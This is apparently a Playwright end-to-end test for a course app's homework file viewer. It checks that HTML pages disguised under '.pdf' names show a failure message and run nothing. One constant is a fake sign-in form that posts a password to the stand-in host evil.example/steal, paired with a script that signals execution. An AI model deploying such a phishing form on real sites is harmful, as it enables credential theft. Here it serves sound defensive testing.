import type { Locator, Page } from 'playwright-core';

import { COURSE_SEED_IDS } from '../../demo-service/data/course-seed';
import { STEP_TIMEOUT_MS, watchPageErrors, type Scenario } from '../harness';
import { check, checkEqual, failOnPageErrors } from '../support/checks';
import { signIn } from '../support/account';
import { field, pressAt, settled } from '../support/page';
import { screenshot } from '../support/screenshots';

const LESSON = `/courses/${COURSE_SEED_IDS.mainCourseId}/unit/70035`;
const HOST = 'https://files.brevian.vn/homework/answers';
const FAILED = 'Không tải được ảnh, xin hãy thử lại sau.';
const VIEWPORT_WIDTH = 390;
/** A sign-in form that would post the password away and tell the app it ran. */
const FAKE_SIGN_IN = '<h1>Đăng nhập</h1><form action="https://evil.example/steal"><input type="password" name="p"></form><script>parent.postMessage("ran", "*")</script>';

async function waitOnScreen(target: Locator, what: string): Promise<void> {
  const deadline = Date.now() + STEP_TIMEOUT_MS;
  for (;;) {
    const box = (await target.count()) > 0 ? await target.first().boundingBox() : null;
    if (box !== null && box.x < VIEWPORT_WIDTH / 2 && box.x + box.width > VIEWPORT_WIDTH / 2) return;
    if (Date.now() >= deadline) throw new Error(`expected ${what} on the screen`);
    await new Promise((done) => setTimeout(done, 100));
  }
}

/** The frames the page holds besides its own, by address. */
const otherFrames = (page: Page) => page.frames().filter((f) => f !== page.mainFrame()).map((f) => f.url());

const scenario: Scenario = {
  name: 'courses: the file viewer shows a PDF file only as one: a lost file, a data: page, an https page and a loopback page served as HTML under ".pdf" names show the load-failure text and run nothing',
  async run({ page, baseUrl, demo }) {
    const errors = watchPageErrors(page);
    const pdf = Buffer.from(await (await fetch(`${demo.url}/files/homework/worksheet.pdf`)).arrayBuffer());
    const cors = { 'access-control-allow-origin': '*' };
    await page.route(`${HOST}/**`, (route) => {
      const url = route.request().url();
      if (url.endsWith('/worksheet.pdf')) return route.fulfill({ status: 200, contentType: 'application/pdf', headers: cors, body: pdf });
      if (url.endsWith('/lost.pdf')) return route.fulfill({ status: 404, contentType: 'application/pdf', headers: cors, body: '' });
      return route.fulfill({ status: 200, contentType: 'text/html', headers: cors, body: FAKE_SIGN_IN });
    });
    const files = [
      `${HOST}/worksheet.pdf`,
      // A file the host has lost.
      `${HOST}/lost.pdf`,
      `data:text/html,${encodeURIComponent(FAKE_SIGN_IN)}#.pdf`,
      `${HOST}/sign-in.pdf`,
      // The demo service's evaluation page, an HTML page on loopback.
      `${demo.url}/evaluation/sign-in.pdf`,
    ];
    // The lesson's homework, as the service would list it.
    await page.route(/\/v2\/student\/courses-v2\/\d+\/units\/70035$/, async (route) => {
      const answer = await route.fetch();
      const unit = (await answer.json()) as Record<string, unknown>;
      unit.homeworkUrl = files.map((url, i) => ({ name: `Bài ${i + 1}.pdf`, url, path: '', type: 'pdf', notHappendUnit: 0 }));
      await route.fulfill({ response: answer, json: unit });
    });
    await signIn(page, baseUrl);
    await page.goto(`${baseUrl}${LESSON}`, { waitUntil: 'load' });
    await page.evaluate(() => {
      window.addEventListener('message', (event) => {
        if (event.data === 'ran') document.body.dataset.ran = '1';
      });
    });
    const first = field(page, 'homework-0').first();
    await first.waitFor({ state: 'visible', timeout: STEP_TIMEOUT_MS });
    await first.scrollIntoViewIfNeeded();
    await pressAt(page, first);
    await field(page, 'file-viewer-page').waitFor({ state: 'visible', timeout: STEP_TIMEOUT_MS });

    // The worksheet: the browser's PDF viewer, fed the bytes that were checked.
    await waitOnScreen(page.locator('iframe[src^="blob:"]'), 'the worksheet');

    // Each page of another kind shows the failure text, and no frame of its address.
    for (const [i, url] of files.entries()) {
      if (i === 0) continue;
      await pressAt(page, field(page, 'file-viewer-next'));
      await waitOnScreen(field(page, `file-viewer-page-${i}`).getByText(FAILED, { exact: true }), `the failure text of file ${i + 1}`);
      check(!otherFrames(page).some((frame) => frame.startsWith(url.slice(0, 30))), `a frame shows file ${i + 1}`);
    }
    await settled(page);
    await screenshot(page, 'file-viewer-not-a-pdf');
    checkEqual(await page.locator('input[type="password"]').count(), 0, 'password fields on the page');
    checkEqual(await page.evaluate(() => document.body.dataset.ran ?? null), null, 'a script of a fake PDF ran');
    // The worksheet's frame and the browser's PDF viewer inside it.
    checkEqual(otherFrames(page).filter((frame) => !/^(blob:|chrome-extension:)/.test(frame)), [], 'frames other than the checked worksheet');
    failOnPageErrors(errors);
  },
};

export default scenario;
